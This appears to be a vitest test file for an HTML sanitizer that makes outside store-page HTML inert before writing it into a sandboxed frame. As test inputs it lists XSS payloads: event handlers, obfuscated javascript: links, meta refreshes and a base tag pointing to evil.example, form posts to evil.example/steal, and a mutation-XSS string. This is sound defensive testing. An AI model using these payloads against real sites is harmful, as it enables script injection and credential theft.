import { type DefaultTreeAdapterMap, parse } from 'parse5'
import { beforeAll, describe, expect, it, vi } from 'vitest'
import { cleanHtml } from './clean-html'
import { BrowserWebView, DOCUMENT_SANDBOX, frameDocument, loadHtmlCleaner, SandboxWebView } from './web-view'

// Documents written into the frame are cleaned by a chunk loaded on first use.
beforeAll(loadHtmlCleaner)

const parsed = (html: string) => new DOMParser().parseFromString(html, 'text/html')

const ADDRESS_ATTRIBUTES = [
  'href',
  'src',
  'action',
  'formaction',
  'xlink:href',
  'poster',
  'data',
  'background',
]

/** What in a written document could still run, load a frame or take the frame elsewhere. */
function liveParts(doc: Document): string[] {
  const found: string[] = []
  for (const el of Array.from(doc.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase()
    if (['script', 'iframe', 'frame', 'object', 'embed', 'link', 'portal'].includes(tag)) found.push(tag)
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      if (name.startsWith('on') || name === 'srcdoc') found.push(`${tag}[${name}]`)
      // A browser skips blanks and control characters in a scheme: so does the check.
      const value = Array.from(attr.value)
        .filter((c) => c > ' ')
        .join('')
      if (ADDRESS_ATTRIBUTES.includes(name) && /^[a-z][a-z0-9+.-]*:/i.test(value)) {
        const picture = tag === 'img' && name === 'src' && value.startsWith('data:image/')
        if (!/^https?:/i.test(value) && !picture) found.push(`${tag}[${name}=${attr.value}]`)
      }
    }
    if (tag === 'meta' && el.getAttribute('http-equiv')?.toLowerCase() !== 'content-security-policy')
      found.push(`meta[http-equiv=${el.getAttribute('http-equiv')}]`)
  }
  // Our own base has a target only; any base with an address came from the page.
  if (doc.querySelector('base[href]')) found.push('base[href]')
  return found
}

describe('outside HTML written into the frame', () => {
  it.each([
    ['an event handler', '<p>简介</p><img src="x" onerror="parent.hacked = 1">'],
    ['a script', '<p>简介</p><script>parent.hacked = 1</script>'],
    ['a script with a source', '<p>简介</p><script src="https://evil.example/x.js"></script>'],
    ['a frame written inline', '<p>简介</p><iframe srcdoc="<script>parent.hacked=1</script>"></iframe>'],
    ['srcdoc on any element', '<p srcdoc="<script>1</script>">简介</p>'],
    ['an SVG that runs on load', '<p>简介</p><svg onload="parent.hacked = 1"><circle r="4"></circle></svg>'],
    ['an SVG link to script', '<p>简介</p><svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    ['a script link', '<p>简介</p><a href="javascript:parent.hacked=1">看看</a>'],
    ['a script link in disguise', '<p>简介</p><a href=" jAvA&#x09;script&colon;alert(1)">看看</a>'],
    ['a data: page link', '<p>简介</p><a href="data:text/html,&lt;script&gt;1&lt;/script&gt;">看看</a>'],
    ['a link of another scheme', '<p>简介</p><a href="tel:10086">电话</a><a href="vbscript:x">x</a>'],
    [
      'a refresh to elsewhere',
      '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>简介</p>',
    ],
    ['a refresh to a script', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><p>简介</p>'],
    [
      'a refresh to elsewhere without "url="',
      '<meta http-equiv="refresh" content="0;https://evil.example/"><p>简介</p>',
    ],
    ['a base address', '<base href="https://evil.example/"><p>简介</p><a href="next.html">下一页</a>'],
    ['a form to a script', '<p>简介</p><form action="javascript:alert(1)"><button>提交</button></form>'],
    [
      'a button that posts elsewhere',
      '<p>简介</p><form><button formaction="https://evil.example/">提交</button></form>',
    ],
    ['a plug-in', '<p>简介</p><object data="https://evil.example/x.swf"></object><embed src="x.swf">'],
    ['a style sheet to fetch', '<link rel="stylesheet" href="https://evil.example/x.css"><p>简介</p>'],
    [
      'markup that mutates on re-parsing',
      '<p>简介</p><math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    ],
  ])('%s comes out inert', (_label, html) => {
    const doc = parsed(frameDocument(html))
    expect(liveParts(doc)).toEqual([])
    expect(doc.body.textContent).toContain('简介')
  })

  it.each([
    ['"url="', '0;url=https://evil.example/'],
    ['no "url="', '0;https://evil.example/'],
    ['a comma and quotes', "0, 'https://evil.example/'"],
    ['blanks around "URL ="', '  5 ;  URL = https://evil.example/'],
    ['only a pause', '30'],
    ['nothing', ''],
  ])('the cleaner keeps no refresh, whatever its content: %s', (_label, content) => {
    for (const equiv of ['refresh', 'Refresh', ' REFRESH '])
      expect(cleanHtml(`<meta http-equiv="${equiv}" content="${content}"><p>简介</p>`)).not.toMatch(/<meta/i)
  })

  it('the cleaner keeps the other meta elements for the caller to judge', () => {
    expect(cleanHtml('<meta charset="utf-8"><p>简介</p>')).toMatch(/<meta charset="utf-8">/)
  })

  it('never lets the browser parse an event-handler attribute (Chromium reports each one)', () => {
    const parse5Handlers = (html: string): string[] => {
      const found: string[] = []
      const visit = (node: DefaultTreeAdapterMap['node']): void => {
        if ('attrs' in node) for (const a of node.attrs) if (/^on/i.test(a.name)) found.push(a.name)
        if ('childNodes' in node) node.childNodes.forEach(visit)
        if (node.nodeName === 'template' && 'content' in node) visit(node.content)
      }
      visit(parse(html, { scriptingEnabled: false }))
      return found
    }
    const parsing = vi.spyOn(DOMParser.prototype, 'parseFromString')
    try {
      frameDocument(
        '<img src=x onerror=a()><svg onload=a()></svg><template><p onclick=a()></p></template>' +
          '<noscript><img src=x onerror=a()></noscript><a href="#" ONMOUSEOVER=a()>x</a>',
      )
      const inputs = parsing.mock.calls.map(([html]) => String(html))
      expect(inputs.length).toBeGreaterThan(0)
      expect(inputs.flatMap(parse5Handlers)).toEqual([])
    } finally {
      parsing.mockRestore()
    }
  })

  it('sends a form that posts elsewhere out of the frame, which cannot post by itself', () => {
    const doc = parsed(frameDocument('<form action="http://evil.example/steal"><input name="pw"></form>'))
    expect(doc.querySelector('form')?.getAttribute('target')).toBe('_blank')
    expect(DOCUMENT_SANDBOX).not.toMatch(/allow-forms|allow-scripts/)
  })

  it.each([
    ['action', 'action'],
    ['relationId', 'relationId'],
    ['submit', null],
    ['getAttribute', null],
  ])('keeps a form control named %s posting under that name only when it shadows no method', (name, kept) => {
    const doc = parsed(frameDocument(`<form><button name="${name}" value="pay">确认</button></form>`))
    expect(doc.querySelector('button')?.getAttribute('name')).toBe(kept)
  })

  it('keeps what a company writes: text, styles, pictures, tables and https links', () => {
    const html =
      '<h3 style="color:#c00">禾岳钢管</h3><p><b>库存</b>充足</p>' +
      '<img src="https://files.example/a.jpg" alt="厂区"><img src="data:image/png;base64,AAAA" alt="证书">' +
      '<table><tr><td>规格</td></tr></table><a href="https://www.example.com/">官网</a>'
    const doc = parsed(frameDocument(html))
    expect(doc.querySelector('h3')?.getAttribute('style')).toBe('color:#c00')
    expect(Array.from(doc.images, (img) => img.getAttribute('src'))).toEqual([
      'https://files.example/a.jpg',
      'data:image/png;base64,AAAA',
    ])
    expect(doc.querySelector('td')?.textContent).toBe('规格')
    expect(doc.querySelector('a')?.getAttribute('href')).toBe('https://www.example.com/')
  })

  it.each([
    ['the browser view', new BrowserWebView()],
    ['the sandbox view', new SandboxWebView()],
  ])('%s cleans an HTML text, the seeded store introduction’s kind', async (_label, view) => {
    const content = await view.open({
      html: '<p>专营</p><script>window.ran = 1</script><img src="x" onerror="window.ran = 1">',
    })
    expect(content.kind).toBe('document')
    const html = content.kind === 'document' ? content.html : ''
    expect(liveParts(parsed(html))).toEqual([])
    expect(html).not.toContain('window.ran')
  })

  it('leaves a bank form its scripts: it runs in a loader page of its own opaque origin', async () => {
    const form = '<form action="https://bank.example/pay"></form><script>document.forms[0].submit()</script>'
    expect(await new BrowserWebView().open({ html: form, scripts: true })).toEqual({
      kind: 'bank-form',
      html: form,
    })
  })
})
